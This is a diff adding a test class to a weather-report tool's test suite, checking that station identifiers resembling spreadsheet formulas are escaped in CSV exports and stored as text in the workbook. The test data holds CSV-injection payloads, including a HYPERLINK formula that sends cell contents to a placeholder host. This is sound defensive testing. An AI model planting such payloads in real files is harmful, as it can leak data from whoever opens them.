@@ -12,6 +12,8 @@ Chromium loads the page without a failed request, draws a screenshot that is not
 phone's width and a desktop's, a dark one when the dark scheme is asked for, and prints it on A4.
 ExportNamesAndValues: station names and identifiers in Windows-1252 and in UTF-8, one of every
 byte from 0x80 to 0xFF and two over 1 KiB, and a gust of 1e25, read back from every file.
+HostileText: identifiers that begin a spreadsheet formula are text in every CSV table, the month's,
+the year's and the records', and strings in the workbook, the numbers beside them as they were.
 
 usage: report_files_test.py TAVROLIN SAMPLEGEN [TESTCASE]
 """
@@ -641,6 +643,90 @@ class ExportNamesAndValues(unittest.TestCase):
                    if tr.get("data-figure") == "gust_max_highest")
         cells = [text_of(td) for td in row.iter(NS + "td")]
         self.assertEqual([cells[0], cells[2], cells[3]], [HUGE, "2024-02-18", "10:00"])
+
+
+# Station identifiers that a spreadsheet would take for a formula, one for each character that
+# begins one or that it passes over before one, by the cell of their station line.
+HOSTILE = {b";1001;": '=HYPERLINK("http://x/?"&A1,"x")', b";1002;": "+1002",
+           b";1003;": "-1003", b";1004;": "\t1004", b";2001\r": "@2001"}
+PLANTED_TEMP = ("14/02/2024 10:00", "-95.5")  # ISS 01's, which the range test fails
+
+
+class HostileText(unittest.TestCase):
+    """Identifiers beginning with "=", "+", "-", "@" or a tab are text in every CSV table (after a
+    "'") and strings in the workbook; the numbers beside them, negative ones too, are as they are.
+    """
+
+    @classmethod
+    def setUpClass(cls):
+        cls.temp = tempfile.TemporaryDirectory()
+        cls.folder = cls.temp.name
+        generate(cls.folder, missing="0", gaps="0", stations="ISS:4,BAR:1")
+        subprocess.run([SAMPLEGEN, "--year", "2023", "--month", "12", "--interval", "3600",
+                        "--stations", "ISS:4,BAR:1", "--seed", "11",
+                        "--output", os.path.join(cls.folder, "Quarn_2023-12.txt")], check=True)
+        for month in ("2023-12", "2024-01", "2024-02", "2024-03"):
+            path = os.path.join(cls.folder, "Quarn_%s.txt" % month)
+            with open(path, "rb") as f:
+                text = f.read()
+            line_end = text.index(b"\r\n") + 1
+            station_line, rest = text[:line_end], text[line_end:]
+            for cell, identifier in HOSTILE.items():
+                assert cell in station_line, cell
+                station_line = station_line.replace(
+                    cell, cell[:1] + identifier.encode() + cell[-1:])
+            if month == "2024-02":
+                at = rest.index(b"\n" + PLANTED_TEMP[0].encode() + b";") + 1
+                cells = rest[at:rest.index(b"\r", at)].split(b";")
+                cells[1] = PLANTED_TEMP[1].encode()
+                rest = rest[:at] + b";".join(cells) + rest[rest.index(b"\r", at):]
+            with open(path, "wb") as f:
+                f.write(station_line + rest)
+        # March, the folder's last month, lacks April's export for its last day: the year and the
+        # records end 3, as a run of March alone would without it.
+        for options, status in ((["--month", MONTH, "--report"], 0), (["--year", "2024"], 3),
+                                (["--records"], 3)):
+            result = subprocess.run([TAVROLIN, "--dir", cls.folder, *options],
+                                    capture_output=True, text=True)
+            assert result.returncode == status, (options, result.stderr)
+
+    @classmethod
+    def tearDownClass(cls):
+        cls.temp.cleanup()
+
+    def test_every_csv_table_makes_the_identifiers_text_and_keeps_the_numbers(self):
+        guarded = {"'" + identifier for identifier in HOSTILE.values()}
+        for name, numbers in ((STEM + ".tidy.csv", ["value", "hours_covered"]),
+                              (STEM + ".month.csv", ["value", "missing_days"]),
+                              (STEM + ".qc.csv", ["line", "value", "limit"]),
+                              ("Tavrolin_2024.year.csv", ["value", "missing_days"]),
+                              ("Tavrolin_records.csv", ["value", "first_year", "last_year"])):
+            with open(os.path.join(self.folder, name), newline="", encoding="utf-8") as f:
+                rows = list(csv.DictReader(f))
+            identifiers = {row["station_id"] for row in rows if row["station"]}
+            if name.endswith(".qc.csv"):
+                self.assertIn("'" + HOSTILE[b";1001;"], identifiers, name)
+                self.assertLessEqual(identifiers, guarded, name)
+            else:
+                self.assertEqual(identifiers, guarded, name)
+            values = [row[column] for row in rows for column in numbers if row[column]]
+            for value in values:
+                float(value)  # a number as it was, never after a "'"
+            self.assertTrue(any(v.startswith("-") for v in values), name)
+        with open(os.path.join(self.folder, STEM + ".qc.csv"), newline="",
+                  encoding="utf-8") as f:
+            planted = [row for row in csv.DictReader(f) if row["test"] == "range"]
+        self.assertIn(("'" + HOSTILE[b";1001;"], PLANTED_TEMP[1]),
+                      [(row["station_id"], row["value"]) for row in planted])
+
+    def test_the_workbook_holds_the_identifiers_as_strings(self):
+        book = openpyxl.load_workbook(os.path.join(self.folder, STEM + ".xlsx"))
+        for sheet in ("Days", "Figures"):
+            rows = list(book[sheet].iter_rows())
+            column = [c.value for c in rows[0]].index("station_id")
+            cells = [row[column] for row in rows[1:]]
+            self.assertEqual({c.value for c in cells}, set(HOSTILE.values()), sheet)
+            self.assertEqual({c.data_type for c in cells}, {"s"}, sheet)
 
 
 class PageInChromium(unittest.TestCase):
